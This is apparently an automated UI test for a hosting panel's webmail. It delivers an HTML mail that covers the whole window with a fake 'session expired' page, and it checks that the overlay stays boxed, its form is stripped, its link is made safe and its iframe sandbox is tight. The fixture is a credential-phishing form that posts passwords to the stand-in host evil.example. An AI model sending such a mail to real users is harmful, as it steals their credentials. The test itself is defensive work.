// A received mail stays inside its box: an HTML-only message whose body is a fixed layer over the
// whole window (a fake "session expired" page with a sign-in form and an off-site link) is read
// at a phone's and a desktop's size. The window's corners stay the panel's, the navigation takes
// a click, the form and its fields are gone, and the link opens in a new tab with
// rel="noopener noreferrer".
import { mkdirSync, renameSync, writeFileSync } from 'node:fs';
import { randomBytes } from 'node:crypto';
import { join } from 'node:path';

export const title = 'webmail: an HTML mail styled position:fixed over the window stays inside its box';

const html =
  '<html><body>' +
  '<div style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;' +
  'background:#b00020;color:#fff;font-size:40px">' +
  '<p>Your session has expired</p>' +
  '<form action="https://evil.example/login"><input name="password" type="password">' +
  '<button type="submit">Sign in</button></form>' +
  '<a href="https://evil.example/sign-in">Sign in again</a>' +
  '</div></body></html>';

export default async function ({ page, api, expect, openView, shot }) {
  const mailRoot = process.env.VT_MAIL_DIR;
  expect(mailRoot, 'VT_MAIL_DIR is not set: the check delivers into the Maildir');
  const tag = randomBytes(3).toString('hex');
  const domain = `boxed-${tag}.test`;
  const local = `reader-${tag}`;
  await openView('overview', 'Overview');
  const made = await api('POST', '/api/v1/domains', { name: domain, type: 'primary' });
  expect(made.status === 201, `adding ${domain} answered ${made.status}`);
  const box = await api('POST', '/api/v1/email/accounts', { domain_id: made.body.data.id, local_part: local, password: 'Boxed-Reader-2026!' });
  expect(box.status === 201, `creating ${local} answered ${box.status}`);

  const dir = join(mailRoot, domain, local, 'Maildir');
  for (const d of ['tmp', 'new', 'cur']) mkdirSync(join(dir, d), { recursive: true });
  const raw = [
    'From: Panel <security@evil.example>',
    `To: ${local}@${domain}`,
    'Subject: Session expired',
    'MIME-Version: 1.0',
    'Content-Type: text/html; charset=utf-8',
    '',
    html,
    '',
  ].join('\r\n');
  const file = `${Date.now()}.${tag}.webcheck`;
  writeFileSync(join(dir, 'tmp', file), raw);
  renameSync(join(dir, 'tmp', file), join(dir, 'new', file));

  for (const [width, height] of [[1366, 900], [390, 844]]) {
    await page.setViewportSize({ width, height });
    await openView('webmail', 'Webmail');
    const picker = page.locator('.webmail-which select');
    await picker.waitFor();
    await picker.selectOption(`${local}@${domain}`);
    const item = page.locator('.message-list .message-item', { hasText: 'Session expired' });
    await item.waitFor();
    await item.click();
    // The message is shown (whatever holds it) before the window is looked at.
    await page.locator('.webmail-read .message-html').waitFor();
    await page.waitForFunction(() => {
      const shown = document.querySelector('.webmail-read .message-html');
      const text = shown instanceof HTMLIFrameElement ? shown.srcdoc : shown?.textContent;
      return !!text?.includes('Your session has expired');
    });
    await shot(`webmail-contained-${width}`);

    // What lies under each corner of the window is the panel's own, not the mail's frame.
    const corners = await page.evaluate(() => {
      const w = window.innerWidth;
      const h = window.innerHeight;
      return [[1, 1], [w - 2, 1], [1, h - 2], [w - 2, h - 2]].map(([x, y]) => {
        const e = document.elementFromPoint(x, y);
        return e && e.closest('.message-html') ? `${x},${y}: ${e.tagName}.${e.className}` : '';
      });
    });
    const covered = corners.filter(Boolean);
    expect(covered.length === 0, `at ${width} px the mail covers the window's corners: ${covered.join('; ')}`);

    // The navigation takes a click: the sidebar's links on a desktop, the drawer's button on a
    // phone, each the element under its own centre.
    const nav = width > 900 ? page.locator('.sidebar .nav-link', { hasText: 'Overview' }) : page.locator('button[aria-label="Open navigation"]');
    await nav.first().click({ trial: true, timeout: 5000 }).catch((e) => {
      throw new Error(`at ${width} px the navigation does not take a click: ${e.message.split('\n')[0]}`);
    });
    const frame = page.frameLocator('.webmail-read iframe.message-html');
    await frame.locator('p:text-is("Your session has expired")').waitFor();
    // The frame stays within the reading card.
    const [inner, card] = await Promise.all([
      page.locator('.webmail-read iframe.message-html').boundingBox(),
      page.locator('.webmail-read').boundingBox(),
    ]);
    expect(inner && card && inner.x >= card.x && inner.y >= card.y && inner.x + inner.width <= card.x + card.width + 1 && inner.y + inner.height <= card.y + card.height + 1,
      `at ${width} px the frame ${JSON.stringify(inner)} leaves its card ${JSON.stringify(card)}`);
  }

  const frame = page.frameLocator('.webmail-read iframe.message-html');
  const controls = await frame.locator('form, input, button').count();
  expect(controls === 0, `the mail keeps ${controls} form controls`);
  const link = frame.locator('a', { hasText: 'Sign in again' });
  const [rel, target] = [await link.getAttribute('rel'), await link.getAttribute('target')];
  expect((rel ?? '').split(/\s+/).includes('noopener') && (rel ?? '').includes('noreferrer') && target === '_blank',
    `the link carries rel=${JSON.stringify(rel)} target=${JSON.stringify(target)}`);
  const sandbox = (await page.locator('.webmail-read iframe.message-html').getAttribute('sandbox')) ?? '';
  for (const token of ['allow-scripts', 'allow-same-origin', 'allow-top-navigation', 'allow-forms']) {
    expect(!sandbox.includes(token), `the frame's sandbox allows ${token}`);
  }

  // A real click on the navigation leaves the mail (here on the phone's drawer).
  await page.click('button[aria-label="Open navigation"]');
  await page.locator('.sidebar .nav-link', { hasText: 'Overview' }).first().click();
  await page.waitForSelector('.page-header h1:text-is("Overview")');
  await page.setViewportSize({ width: 1280, height: 900 });
  await api('DELETE', `/api/v1/email/accounts/${box.body.data.id}`);
  await api('DELETE', `/api/v1/domains/${made.body.data.id}`);
}
